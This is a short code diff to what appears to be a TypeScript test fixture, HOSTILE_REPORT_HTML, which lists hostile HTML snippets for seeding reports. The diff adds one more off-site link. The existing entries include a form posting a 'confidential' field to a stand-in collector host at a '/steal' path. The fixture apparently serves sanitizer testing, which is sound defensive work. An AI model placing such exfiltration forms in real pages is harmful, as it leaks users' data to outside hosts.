@@ -11,6 +11,7 @@ export const HOSTILE_REPORT_HTML = [
   '<form action="https://collector.example.com/steal" method="post">',
   '<input name="q" value="机密"><button type="submit">提交</button></form>',
   '<a href="https://collector.example.com/" target="_top">外站链接</a>',
+  '<a href="https://collector.example.com/page">站外页面</a>',
 ].join('');
 
 export function seedReports(userId: string): ReportRow[] {
